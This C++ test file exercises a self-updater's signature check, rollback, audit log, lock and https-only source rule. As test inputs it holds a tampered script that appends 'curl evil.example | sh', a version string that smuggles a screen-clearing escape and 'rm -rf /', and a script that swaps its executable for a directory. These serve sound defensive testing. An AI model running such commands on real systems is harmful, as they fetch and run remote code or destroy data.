/*
 * Runs the whole self-update against a scratch executable and a loopback mirror, then checks the
 * return value, the file on disk, the console text and the audit log. A test publishes a release,
 * may replace single files of it to cause a failure, and calls update(), which leaves the captured
 * console text in output. The executables are small shell scripts signed with real gpg keys, so
 * download, signature check, start-up check and rollback all happen for real. The tests also cover
 * runs that must stop early: same version, held lock and refused source.
 */
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>

#include "base/fs.h"
#include "base/process.h"
#include "base/text.h"
#include "common/run_context.h"
#include "support/scratch.h"
#include "update/audit_log.h"
#include "update/release_support.h"
#include "update/updater.h"

namespace vela {
namespace {

using testing::GpgHome;
using testing::ReleaseMirror;
using testing::ScratchDir;
using testing::ServedFile;

// The old version 3.16.131 expected in the tests does not appear in this script, so it cannot have
// been learned by running it.
constexpr const char* kOld = "#!/bin/sh\necho old agent\n";
// The version in the printed line is what the updater reports after starting the new executable,
// and its only source when the version file is missing.
constexpr const char* kNew = "#!/bin/sh\necho 'PG Velo v3.17.0 - test release'\nexit 0\n";
constexpr const char* kBroken = "#!/bin/sh\nexit 1\n";

// The release keyring is copied once per process: each copy starts its own gpg agent.
const GpgHome& releaseKeyring() {
  // Built on first use and destroyed at process exit, which is when its agent is stopped and its
  // directory removed.
  static GpgHome home = GpgHome::releaseKey();
  return home;
}

// GoogleTest builds a new fixture for each test, so the scratch directory, the mirror's hit counts
// and the context start fresh. A test that calls update() more than once shares them between its
// runs and resets what it needs.
class SelfUpdateTest : public ::testing::Test {
 protected:
  void SetUp() override {
    dir.write("pg_vela", kOld);
    ::chmod(exe().c_str(), 0755);
    // The private keyrings of the signature check are made under TMPDIR; pointing it into the
    // scratch directory shows whether any is left behind.
    std::filesystem::create_directory(dir.file("tmp"));
    ::setenv("TMPDIR", dir.file("tmp").c_str(), 1);
    ctx.regionCode = "br";
    ctx.regionKnown = true;
    // Comes back as "server=srvB-test-1" in the audit line.
    ctx.serverID = "srvB-test-1";
  }
  // The environment belongs to the whole process, and the scratch directory TMPDIR points to is
  // about to go away.
  void TearDown() override { ::unsetenv("TMPDIR"); }

  std::string exe() const { return dir.file("pg_vela"); }

  // The signature is taken as given and not computed from binary, so a caller can publish a pair
  // that does not match. Files served afterwards under the same names override these.
  void publish(const std::string& version, const std::string& binary, const std::string& signature) {
    mirror.serve("pg_vela.version", {200, version + "\n"});
    mirror.serve(kPlatformExecutable, {200, binary});
    mirror.serve(std::string(kPlatformExecutable) + ".asc", {200, signature});
  }

  // Builds a new Updater for each call, so nothing carries over between runs except what is on
  // disk, in the mirror and in ctx. The output of the previous call is overwritten.
  bool update(UpdateLimits limits = {}) {
    UpdatePlatform platform{runner};
    platform.exePath = exe();
    platform.mirrors = {{"br", mirror.baseURL()}};
    platform.releaseKey = readWholeFile(VELA_RELEASE_KEY_FILE).value();
    platform.releaseKeyFingerprint = VELA_RELEASE_KEY_FINGERPRINT;
    platform.limits = limits;
    Updater updater(std::move(platform), {}, ctx);
    ::testing::internal::CaptureStdout();
    bool updated = updater.doSelfUpdate("[UPDT]");
    output = ::testing::internal::GetCapturedStdout();
    return updated;
  }

  std::string auditLog() const { return dir.read(kUpdateAuditFile); }

  // Nothing but the executable, the audit log and the lock file may remain.
  void expectNoLeftovers() const {
    // These are the download, the signature and the backup of the old executable. The backup has
    // to be gone after a successful rollback as well as after a successful update.
    for (const char* suffix : {".new", ".sig.tmp", ".bak"}) {
      EXPECT_FALSE(std::filesystem::exists(exe() + suffix)) << suffix << "\n" << output;
    }
    EXPECT_TRUE(std::filesystem::is_empty(dir.file("tmp"))) << "a private keyring was left behind";
  }

  ScratchDir dir;
  // Real commands run, dpkg-query included; the scratch executable is in no package, so package
  // ownership does not stop these updates.
  SystemProcessRunner runner;
  ReleaseMirror mirror;
  RunContext ctx;
  std::string output;
};

TEST_F(SelfUpdateTest, SignedReleaseReplacesTheExecutableAndIsRecorded) {
  // The version file may also be missing: the version then comes from the new executable.
  for (bool versionFile : {true, false}) {
    SCOPED_TRACE(versionFile ? "with version file" : "without version file");
    // The first pass leaves the new executable and an audit line behind. Without this reset the
    // second pass would start from the new file, and the check for exactly one audit line would
    // fail.
    dir.write("pg_vela", kOld);
    std::filesystem::remove(dir.file(kUpdateAuditFile));
    publish("3.17.0", kNew, releaseKeyring().sign(kNew));
    if (!versionFile) mirror.serve("pg_vela.version", {404, "gone"});

    ASSERT_TRUE(update()) << output;
    EXPECT_EQ(dir.read("pg_vela"), kNew);
    struct stat st;
    ASSERT_EQ(::stat(exe().c_str(), &st), 0);
    // The mask 07777 drops the file type and keeps the permission bits with setuid, setgid and
    // sticky, so an extra special bit would fail the check as well.
    EXPECT_EQ(st.st_mode & 07777, 0755u);
    expectNoLeftovers();

    EXPECT_NE(output.find("[UPDT]   Verify signature: ✅ OK  (Dudidozizu Release Signing)\n"), std::string::npos) << output;
    EXPECT_NE(output.find("[UPDT]   Validate binary : ✅ OK  (v3.17.0)\n"), std::string::npos) << output;
    EXPECT_NE(output.find("[UPDT] ✅ Updated 3.16.131 → 3.17.0\n"), std::string::npos) << output;

    auto lines = nonEmptyLines(auditLog());
    ASSERT_EQ(lines.size(), 1u);
    std::string source = mirror.baseURL() + "/" + kPlatformExecutable;
    // The line is matched in two pieces around the value of host=, which differs from machine to
    // machine.
    EXPECT_NE(lines[0].find(" event=self-update result=OK from=3.16.131 to=3.17.0 host="), std::string::npos) << lines[0];
    EXPECT_NE(lines[0].find(" server=srvB-test-1 source=" + source +
                            " details=\"signature verified (Dudidozizu Release Signing)\""),
              std::string::npos)
        << lines[0];
  }
}

// Each case starts from a complete, valid release and spoils one thing, so the expected message
// can be traced to that change.
TEST_F(SelfUpdateTest, RejectedReleasesLeaveTheExecutableAlone) {
  const std::string goodSignature = releaseKeyring().sign(kNew);
  GpgHome stranger = GpgHome::freshKey("stranger <stranger@example.invalid>");
  struct Case {
    const char* name;
    std::function<void(ReleaseMirror&)> serve;
    UpdateLimits limits;
    const char* printed;
    const char* audited;  // details of the FAIL line; nullptr: no line at all
  };
  // Keeps the whole genuine script and appends a line, so the genuine signature no longer covers
  // the content.
  const std::string tampered = std::string(kNew) + "curl evil.example | sh\n";
  UpdateLimits tight;
  // The oversized body below is 65536 bytes against this cap of 4096, while the genuine script is
  // far below it.
  tight.maxDownloadBytes = 4096;
  UpdateLimits hasty;
  hasty.download = std::chrono::milliseconds(300);
  const std::string big(64 * 1024, 'x');
  // The slow download answers only after the update gave up on it.
  auto afterTheRun = std::make_shared<testing::Gate>();
  ServedFile slow{200, kNew};
  slow.after = afterTheRun;
  // The first three cases download fully and fail at the signature check, which leaves a FAIL line
  // in the audit log. The other four fail while downloading and leave none. The literal file names
  // must equal kPlatformExecutable, because publish() serves under that name and an override under
  // another would change nothing.
  const Case cases[] = {
      {"signature by another key",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64.asc", {200, stranger.sign(kNew)}); }, {},
       "Verify signature: ❌ FAILED  (gpg verify falhou: ",
       "signature verification FAILED: gpg verify falhou: "},
      {"tampered executable",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64", {200, tampered}); }, {},
       "Verify signature: ❌ FAILED  (gpg verify falhou: ",
       "signature verification FAILED: gpg verify falhou: "},
      {"garbage signature",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64.asc", {200, "not a signature"}); }, {},
       "Verify signature: ❌ FAILED  (gpg verify falhou: ",
       "signature verification FAILED: gpg verify falhou: "},
      {"missing signature",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64.asc", {404, "no"}); }, {},
       "Download signat.: ❌ FAILED  (HTTP 404)", nullptr},
      {"truncated download",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64", {200, tampered, 0, 20}); }, {},
       "Download binary : ❌ FAILED  (", nullptr},
      {"download larger than the cap",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64", {200, big}); }, tight,
       "answer larger than 4096 bytes", nullptr},
      {"download slower than the time limit",
       [&](ReleaseMirror& m) { m.serve("pg_vela_linux_amd64", slow); }, hasty,
       "Download binary : ❌ FAILED  (", nullptr},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::filesystem::remove(dir.file(kUpdateAuditFile));
    // Republishing restores all three files, which undoes the previous case's override before the
    // next one is applied.
    publish("3.17.0", kNew, goodSignature);
    c.serve(mirror);

    EXPECT_FALSE(update(c.limits));
    EXPECT_EQ(dir.read("pg_vela"), kOld);
    expectNoLeftovers();
    EXPECT_NE(output.find(c.printed), std::string::npos) << output;
    EXPECT_NE(output.find("[UPDT] ❌ Upgrade aborted. Binary unchanged. (v3.16.131)\n"), std::string::npos) << output;
    auto lines = nonEmptyLines(auditLog());
    if (c.audited == nullptr) {
      EXPECT_TRUE(lines.empty()) << auditLog();
    } else {
      ASSERT_EQ(lines.size(), 1u);
      EXPECT_NE(lines[0].find(" result=FAIL from=3.16.131 to=3.17.0 "), std::string::npos) << lines[0];
      EXPECT_NE(lines[0].find(std::string("details=\"") + c.audited), std::string::npos) << lines[0];
    }
  }
  // Lets the held handler finish, so that destroying the mirror need not wait out the gate's
  // 60-second cap.
  afterTheRun->open();
}

// The broken script is properly signed, so it passes the signature check and is already in place
// when it fails to start. That is why this failure needs a rollback, unlike a rejected download.
TEST_F(SelfUpdateTest, ExecutableThatDoesNotStartIsRolledBack) {
  publish("3.17.0", kBroken, releaseKeyring().sign(kBroken));

  EXPECT_FALSE(update());
  EXPECT_EQ(dir.read("pg_vela"), kOld);
  expectNoLeftovers();
  EXPECT_NE(output.find("[UPDT]   Validate binary : ❌ FAILED  (binary did not start)\n"
                        "[UPDT]   Rollback binary : ✅ OK  (restored from pg_vela.bak)\n"),
            std::string::npos)
      << output;
  EXPECT_NE(output.find("[UPDT] ⚠️  Upgrade failed. Rolled back to v3.16.131.\n"), std::string::npos);
  auto lines = nonEmptyLines(auditLog());
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_NE(lines[0].find(" result=FAIL "), std::string::npos);
  EXPECT_NE(lines[0].find("details=\"new binary failed to validate, rolled back\""), std::string::npos);
}

// A new executable that, when started, puts a directory where the executable was: the rollback
// cannot put the old one back, and the run must not say it did.
TEST_F(SelfUpdateTest, FailedRollbackIsReportedAsSuch) {
  // "$0" is the path the script was started by, here the installed executable. A file cannot be
  // renamed over a directory, and the file x inside keeps the directory from being removed as an
  // empty one.
  const std::string hostile = "#!/bin/sh\nrm -f \"$0\"; mkdir \"$0\"; touch \"$0/x\"; exit 1\n";
  publish("3.17.0", hostile, releaseKeyring().sign(hostile));

  EXPECT_FALSE(update());
  EXPECT_NE(output.find("[UPDT]   Rollback binary : ❌ FAILED  ("), std::string::npos) << output;
  // The success wording must be absent altogether, because the old executable is not back in
  // place.
  EXPECT_EQ(output.find("Rolled back"), std::string::npos) << output;
  EXPECT_NE(output.find("[UPDT] ❌ Upgrade failed. Rollback FAILED: the previous executable is " +
                        exe() + ".bak\n"),
            std::string::npos)
      << output;
  // The backup is now the only copy of the old executable and the console names it, so it has to
  // survive. For that reason expectNoLeftovers() is not called here.
  EXPECT_EQ(dir.read("pg_vela.bak"), kOld);
  auto lines = nonEmptyLines(auditLog());
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_NE(lines[0].find("details=\"new binary failed to validate, rollback FAILED: "),
            std::string::npos)
      << lines[0];
}

// An audit log that cannot be written: the update itself went through, but the record an
// operator audits is missing, so the result is a failure and the console says why.
TEST_F(SelfUpdateTest, AuditLogThatCannotBeWrittenFailsTheResult) {
  publish("3.17.0", kNew, releaseKeyring().sign(kNew));
  // A directory under the log's name makes opening it for writing fail even for root, which
  // permission bits would not.
  std::filesystem::create_directory(dir.file(kUpdateAuditFile));

  EXPECT_FALSE(update());
  EXPECT_EQ(dir.read("pg_vela"), kNew);
  EXPECT_NE(output.find("[UPDT]   Audit log       : ❌ FAILED  (open "), std::string::npos) << output;
}

// The version file alone decides here: the published executable would report 3.17.0 but is never
// fetched. A true result therefore means "up to date", not "replaced".
TEST_F(SelfUpdateTest, SameVersionDownloadsNothing) {
  publish("3.16.131", kNew, releaseKeyring().sign(kNew));

  EXPECT_TRUE(update());
  EXPECT_NE(output.find("[UPDT]   Remote version  : 3.16.131\n"
                        "[UPDT]   Already up to date. Nothing to do. ✅\n"),
            std::string::npos)
      << output;
  EXPECT_EQ(mirror.hits(kPlatformExecutable), 0);
  EXPECT_EQ(dir.read("pg_vela"), kOld);
  EXPECT_FALSE(std::filesystem::exists(dir.file(kUpdateAuditFile)));
}

TEST_F(SelfUpdateTest, ImplausibleVersionTextIsNeverPrinted) {
  // The text holds a terminal escape sequence that clears the screen, followed by a shell command.
  // The version counts as unknown and the update goes on, since the signature and the new
  // executable's own version still decide.
  publish("3.17.0\x1b[2J; rm -rf /", kNew, releaseKeyring().sign(kNew));

  ASSERT_TRUE(update()) << output;
  EXPECT_NE(output.find("Remote version  : (unknown — checking anyway)"), std::string::npos) << output;
  EXPECT_EQ(output.find("rm -rf"), std::string::npos) << output;
  EXPECT_EQ(dir.read("pg_vela"), kNew);
}

TEST_F(SelfUpdateTest, SecondUpdaterSkipsWhileTheLockIsHeld) {
  publish("3.17.0", kNew, releaseKeyring().sign(kNew));
  int fd = ::open(dir.file("pg_vela-update.lock").c_str(), O_RDWR | O_CREAT, 0644);
  ASSERT_GE(fd, 0);
  // An flock() lock belongs to the open file description, so this descriptor can shut out the
  // updater even though both are in one process.
  ASSERT_EQ(::flock(fd, LOCK_EX | LOCK_NB), 0);

  EXPECT_FALSE(update());
  // Compared in full and not searched, so a skipped run may print nothing besides this line.
  EXPECT_EQ(output, "[UPDT] Another update is in progress (pg_vela-update.lock is held); skipping this one.\n");
  EXPECT_EQ(mirror.hits("pg_vela.version"), 0);
  EXPECT_EQ(dir.read("pg_vela"), kOld);

  ::close(fd);  // released: the next attempt proceeds
  EXPECT_TRUE(update()) << output;
  EXPECT_EQ(dir.read("pg_vela"), kNew);
}

TEST_F(SelfUpdateTest, RefusedSourceAbortsBeforeAnyRequest) {
  ctx.updateSource = mirror.baseURL() + "/" + kPlatformExecutable;  // plain http://
  publish("3.17.0", kNew, releaseKeyring().sign(kNew));

  EXPECT_FALSE(update());
  EXPECT_NE(output.find("(-source refused: only https:// URLs are accepted)"), std::string::npos) << output;
  // Counts cannot be negative, so a sum of zero proves that neither file was requested, even
  // though a valid release was on offer.
  EXPECT_EQ(mirror.hits("pg_vela.version") + mirror.hits(kPlatformExecutable), 0);
  EXPECT_EQ(dir.read("pg_vela"), kOld);
}

}  // namespace
}  // namespace vela
